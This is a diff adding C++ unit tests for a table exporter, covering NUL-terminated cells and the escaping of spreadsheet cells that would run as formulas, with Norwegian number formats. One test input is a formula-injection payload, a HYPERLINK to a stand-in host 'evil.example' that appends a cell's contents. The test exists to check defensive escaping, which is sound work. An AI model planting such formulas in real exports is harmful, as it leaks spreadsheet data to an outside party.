@@ -79,6 +79,35 @@ TEST(TableOutput, AlignedRowsWrittenOneAtATimeGiveTheWholeTablesText) {
 TEST(TableOutput, CsvLineIsOneRowOfTheCsvText) {
   EXPECT_EQ(CsvLine({"1001", "250000,5", "say \"hi\""}), "1001,\"250000,5\",\"say \"\"hi\"\"\"\r\n");
   EXPECT_EQ(CsvLine({}), "\r\n");
+  // A cell ends at a NUL, as the workbook's cells do.
+  EXPECT_EQ(CsvLine({std::string("Adm\0xxx", 7), "b"}), "Adm,b\r\n");
+}
+
+// For a spreadsheet, a text that would run as a formula gets an apostrophe in front; a number never does,
+// a negative one neither. For a program the text stays as it is.
+TEST(TableOutput, CsvForASpreadsheetKeepsTextsFromRunningAsFormulas) {
+  const struct {
+    std::string text, shown;
+  } cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+       "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
+      {"=1+1", "'=1+1"},
+      {"+47 22 00 00 00", "'+47 22 00 00 00"},
+      {"-Adm", "'-Adm"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tcmd", "'\tcmd"},
+      {"\rcmd", "'\rcmd"},
+      {"Nord = Sør", "Nord = Sør"},
+      {"'quoted", "'quoted"},
+      {"", ""},
+  };
+  for (const auto& c : cases) EXPECT_EQ(SpreadsheetText(c.text), c.shown) << c.text;
+
+  runtime::SetRegional(runtime::Norwegian());
+  const host::TextTable table = Table("Nr\x06Navn\x06Sum\x07-7\x06=1+1\x06-250 000,5\x07+3\x06-\x06-1,5E-3");
+  EXPECT_EQ(FormatCsv(table, ';', CsvReader::Spreadsheet),
+            "Nr;Navn;Sum\r\n-7;'=1+1;-250 000,5\r\n+3;'-;-1,5E-3\r\n");
+  EXPECT_EQ(FormatCsv(table, ';'), "Nr;Navn;Sum\r\n-7;=1+1;-250 000,5\r\n+3;-;-1,5E-3\r\n");
 }
 
 }  // namespace
